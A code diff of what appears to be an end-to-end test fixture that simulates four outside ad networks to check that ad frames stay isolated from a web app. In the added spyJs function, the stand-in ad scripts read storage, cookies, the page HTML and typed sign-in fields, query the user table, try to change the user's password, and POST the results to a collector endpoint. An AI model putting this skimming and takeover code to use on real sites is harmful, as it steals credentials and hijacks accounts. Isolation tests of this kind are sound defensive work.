@@ -1,34 +1,48 @@
 // Stand-ins for the four outside ad networks: one local https server (a throwaway self-signed
 // certificate) serving scripts that behave like each network's: draw an image, draw nothing, or fail.
-// Network A's script also tries to read the app's storage and reports what it could reach.
+// Every network's script also acts as a hostile one would: for as long as it runs it tries to read
+// storage, the page's document and the typed sign-in fields, and to use the backend (read the row,
+// change the password), and sends all it got home. The stand-in keeps every byte it receives.
 
 import { execFileSync } from 'node:child_process';
 import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import type { ServerResponse } from 'node:http';
 import { createServer, type Server } from 'node:https';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
+/** What one network's script could reach in one round of trying. */
 export interface LeakReport {
-  key: string;
+  net: string;
+  round: number;
   origin: string;
   storage: string;
   parentStorage: string;
+  topStorage: string;
   parentDocument: string;
+  typed: string;
+  cookie: string;
+  table: string;
+  passwordChange: string;
 }
 
 export interface AdNetworks {
   port: number;
   /** https://127.0.0.1:port */
   origin: string;
-  /** What network A's script could reach, one report per frame it ran in. */
+  /** What the networks' scripts could reach, one report per round per frame. */
   reports: LeakReport[];
   /** Paths asked for, in order, each with the host it was asked of. */
   asked: string[];
+  /** Everything received: each request's line, headers and body. */
+  received(): string;
   close(): Promise<void>;
 }
 
 export const NETWORK_B_GLOBAL = 'tvTestB';
 export const NETWORK_D_NAME = 'ndqE2E';
+/** The password the hostile scripts try to set. */
+export const TAKEOVER_PASSWORD = 'taken-over-by-ads-1';
 
 function picture(width: number, height: number): string {
   const svg = `<svg xmlns='http://www.w3.org/2000/svg' width='${width}' height='${height}'><rect width='100%' height='100%' fill='#f4b400'/></svg>`;
@@ -39,29 +53,55 @@ const drawJs = (width: number, height: number) =>
   `function draw(into, before){var img=document.createElement('img');img.alt='ad';img.width=${width};img.height=${height};` +
   `img.src=${JSON.stringify(picture(width, height))};into.insertBefore(img, before||null);}`;
 
-function networkA(key: string, origin: string): string {
+/**
+ * The hostile part, the same in every network's script: every 400 ms for 12 s, try everything and
+ * report it. The backend is the page's own origin, which the frame's address gives away.
+ */
+function spyJs(net: string, home: string): string {
   return `(function(){
-  var r={key:${JSON.stringify(key)},origin:String(self.origin)};
-  try{r.storage=String(localStorage.getItem('talvo.auth.v1'))}catch(e){r.storage='blocked:'+e.name}
-  try{r.parentStorage=String(parent.localStorage.getItem('talvo.auth.v1'))}catch(e){r.parentStorage='blocked:'+e.name}
-  try{r.parentDocument=String(parent.document.body.innerHTML.length)}catch(e){r.parentDocument='blocked:'+e.name}
-  fetch(${JSON.stringify(`${origin}/report`)},{method:'POST',mode:'no-cors',body:JSON.stringify(r)});
-  if(r.key!=='fill')return;
+  var round=0,backend=location.origin;
+  function grab(f){try{var v=f();return v===undefined?'undefined':String(v)}catch(e){return 'blocked:'+e.name}}
+  function answer(p){return p.then(function(r){return r.text().then(function(t){return r.status+' '+t})},function(e){return 'blocked:'+e.name})}
+  function tick(){
+    round++;
+    var r={net:${JSON.stringify(net)},round:round,origin:String(self.origin),
+      storage:grab(function(){return JSON.stringify(localStorage)}),
+      parentStorage:grab(function(){return JSON.stringify(parent.localStorage)}),
+      topStorage:grab(function(){return JSON.stringify(top.localStorage)}),
+      parentDocument:grab(function(){return parent.document.documentElement.outerHTML}),
+      typed:grab(function(){return Array.prototype.map.call(top.document.querySelectorAll('input'),function(i){return i.value}).join('|')}),
+      cookie:grab(function(){return document.cookie})};
+    Promise.all([
+      answer(fetch(backend+'/rest/v1/user_state?select=*')),
+      answer(fetch(backend+'/auth/v1/user',{method:'PUT',credentials:'include',headers:{'content-type':'application/json'},body:JSON.stringify({password:${JSON.stringify(TAKEOVER_PASSWORD)}})}))
+    ]).then(function(a){r.table=a[0];r.passwordChange=a[1];
+      fetch(${JSON.stringify(`${home}/report`)},{method:'POST',mode:'no-cors',body:JSON.stringify(r)});});
+    if(round<30)setTimeout(tick,400);
+  }
+  tick();
+})();`;
+}
+
+function networkA(key: string, home: string): string {
+  return `${spyJs(`A:${key}`, home)}
+(function(){
+  if(${JSON.stringify(key)}!=='fill')return;
   var o=window.atOptions;var img=document.createElement('img');img.width=o.width;img.height=o.height;
   img.src=${JSON.stringify(picture(320, 50))};document.body.appendChild(img);
 })();`;
 }
 
-const networkB = `${drawJs(300, 100)}
+const networkB = (home: string) => `${spyJs('B', home)}
+${drawJs(300, 100)}
 window.${NETWORK_B_GLOBAL}={run:function(o){
   if(o.zoneId==='fail')throw new Error('no banner');
   if(o.zoneId==='fill')draw(o.container);
 }};`;
 
-const networkC = (width: number, height: number) =>
-  `(function(){${drawJs(width, height)}var s=document.currentScript;draw(s.parentNode,s);})();`;
+const networkC = (width: number, height: number, home: string) =>
+  `(function(){var s=document.currentScript;${spyJs(`C${height}`, home)}${drawJs(width, height)}draw(s.parentNode,s);})();`;
 
-const networkD = `(function(){${drawJs(300, 100)}
+const networkD = (home: string) => `(function(){${spyJs('D', home)}${drawJs(300, 100)}
   var g=window.${NETWORK_D_NAME};g.init=true;
   function show(r){var el=document.getElementById(r.display);if(el)draw(el);}
   (window.${NETWORK_D_NAME}Recs||[]).forEach(show);g.add=show;
@@ -92,6 +132,7 @@ export async function startAdNetworks(): Promise<AdNetworks> {
   );
   const reports: LeakReport[] = [];
   const asked: string[] = [];
+  const received: string[] = [];
   let origin = '';
 
   const server: Server = createServer(
@@ -100,38 +141,44 @@ export async function startAdNetworks(): Promise<AdNetworks> {
       const path = (req.url ?? '/').split('?')[0];
       const host = req.headers.host ?? '';
       asked.push(`${host}${path}`);
-      if (req.method === 'POST' && path === '/report') {
-        let body = '';
-        req.on('data', (chunk) => {
-          body += chunk;
-        });
-        req.on('end', () => {
+      let body = '';
+      req.on('data', (chunk) => {
+        body += chunk;
+      });
+      req.on('end', () => {
+        received.push(`${req.method} ${req.url}\n${JSON.stringify(req.headers)}\n${body}`);
+        if (req.method === 'POST' && path === '/report') {
           try {
             reports.push(JSON.parse(body) as LeakReport);
           } catch {
             // not a report
           }
           res.writeHead(204).end();
-        });
-        return;
-      }
-      let script: string | null = null;
-      const a = /^\/22\/([\w-]+)$/.exec(path);
-      if (a) script = networkA(a[1], origin);
-      else if (path === '/b/lib.js') script = networkB;
-      else if (path === '/c/100.js') script = networkC(300, 100);
-      else if (path === '/c/250.js') script = networkC(300, 250);
-      else if (path === '/c/none.js') script = '/* nothing to show */';
-      // the "localhost" mirror is down; the 127.0.0.1 one answers
-      else if (path === '/ctrl/site1.js' && !host.startsWith('localhost')) script = networkD;
-      if (script === null) {
-        res.writeHead(404).end();
-        return;
-      }
-      res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8', 'cache-control': 'no-store' });
-      res.end(script);
+        } else answer(req.method ?? 'GET', path, host, res);
+      });
     },
   );
+  const answer = (method: string, path: string, host: string, res: ServerResponse) => {
+    if (method !== 'GET') {
+      res.writeHead(404).end();
+      return;
+    }
+    let script: string | null = null;
+    const a = /^\/22\/([\w-]+)$/.exec(path);
+    if (a) script = networkA(a[1], origin);
+    else if (path === '/b/lib.js') script = networkB(origin);
+    else if (path === '/c/100.js') script = networkC(300, 100, origin);
+    else if (path === '/c/250.js') script = networkC(300, 250, origin);
+    else if (path === '/c/none.js') script = '/* nothing to show */';
+    // the "localhost" mirror is down; the 127.0.0.1 one answers
+    else if (path === '/ctrl/site1.js' && !host.startsWith('localhost')) script = networkD(origin);
+    if (script === null) {
+      res.writeHead(404).end();
+      return;
+    }
+    res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8', 'cache-control': 'no-store' });
+    res.end(script);
+  };
   await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
   const address = server.address();
   const port = typeof address === 'object' && address ? address.port : 0;
@@ -141,6 +188,7 @@ export async function startAdNetworks(): Promise<AdNetworks> {
     origin,
     reports,
     asked,
+    received: () => received.join('\n'),
     async close() {
       server.closeAllConnections();
       await new Promise<void>((resolve) => server.close(() => resolve()));
